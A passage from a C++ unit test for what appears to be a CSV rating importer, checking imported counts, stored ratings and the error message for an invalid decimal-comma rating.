    EXPECT_EQ(r["errors"], json::array());
    EXPECT_EQ(r["imported"], 2);
    EXPECT_EQ(s.rating(a), 4);
    EXPECT_EQ(s.rating(b), 1);

    write_with_python(csv, json::array({{"path", "rating"}, {a, "2,0"}, {b, "3,5"}}), "QUOTE_MINIMAL", "utf-8", ";");
    r = s.import(csv);
    EXPECT_EQ(r["errors"], json::array({"Line 3: invalid rating '3,5' (expected 1-5 or like/dislike)"}));
    EXPECT_EQ(r["imported"], 1);
    EXPECT_EQ(s.rating(a), 2);
    EXPECT_EQ(s.rating(b), 1);
}
